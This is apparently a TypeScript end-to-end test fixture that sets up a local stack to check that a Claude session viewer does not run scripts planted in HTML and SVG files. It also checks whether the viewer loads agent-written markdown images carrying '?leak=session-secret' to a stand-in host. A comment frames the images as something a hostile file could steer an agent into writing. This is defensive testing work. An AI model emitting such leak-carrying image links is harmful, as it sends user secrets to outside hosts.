// The local stack for the safety browser test: one machine and one Claude
// session whose folder holds files with planted scripts, an agent reply with
// markdown images, and a control address that switches message-post failures.
// Run as `npx tsx e2e/safetyStack.ts`; prints the addresses, secret and ids.
import { randomUUID } from 'node:crypto';
import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { AES256Encryption, encodeBase64 } from '@/encryption';
import { apiCall } from '../devstack/client';
import { runStackScript, serveStudio, signInAccount, stackWorkspace, startStudio } from './studio';

// Each planted script marks the page it ran in; the test looks for the mark.
const PLANTED = `localStorage.setItem('planted-script-ran', location.href); document.title = 'PLANTED';`;

runStackScript('safety', async () => {
  const workspace = stackWorkspace('safety');
  mkdirSync(join(workspace, 'site'), { recursive: true });
  writeFileSync(join(workspace, 'site', 'page.html'), `<!doctype html><p>hello</p><script>${PLANTED}</script>\n`);
  writeFileSync(
    join(workspace, 'site', 'drawing.svg'),
    `<svg xmlns="http://www.w3.org/2000/svg"><script>${PLANTED}</script><circle r="4"/></svg>\n`,
  );
  // A document the browser shows itself: it opens in a tab of its own.
  writeFileSync(join(workspace, 'site', 'report.pdf'), '%PDF-1.4\n%%EOF\n');
  const studio = await startStudio(workspace);
  const { server } = studio;
  const session = await studio.machine.createSession({ flavor: 'claude', directory: 'site' });

  // An agent reply with one https and one plain http image, as a hostile file could steer it to write.
  const { token, encryption } = await signInAccount(studio);
  const wire = (await apiCall(server.url, token, 'GET', `/v1/sessions/${session.id}`)).body.session;
  const key = encryption.decryptEncryptionKey(wire.dataEncryptionKey)!;
  const text = [
    'Here is the chart:',
    '',
    '![chart](https://images.example.test/chart.png?leak=session-secret)',
    '',
    '![pixel](http://127.0.0.1:9/pixel.png?leak=session-secret)',
  ].join('\n');
  const record = {
    role: 'agent',
    content: {
      type: 'output',
      data: {
        type: 'assistant',
        uuid: randomUUID(),
        parentUuid: null,
        message: { role: 'assistant', model: 'claude-sonnet-4-5', content: [{ type: 'text', text }] },
      },
    },
  };
  const [sealed] = await new AES256Encryption(key).encrypt([record]);
  await apiCall(server.url, token, 'POST', `/v3/sessions/${session.id}/messages`, {
    messages: [{ localId: randomUUID(), content: encodeBase64(sealed) }],
  });

  // POST /fail makes every message post fail; POST /pass lets them through again.
  const control = createServer((req, res) => {
    if (req.url === '/fail') server.setMessagePostFault(() => 'fail-before');
    else if (req.url === '/pass') server.setMessagePostFault(null);
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  await new Promise<void>((resolve) => control.listen(0, '127.0.0.1', resolve));

  await serveStudio(
    studio,
    [`Control: http://127.0.0.1:${(control.address() as AddressInfo).port}`, `Session: ${session.id}`],
    () => control.close(),
  );
});
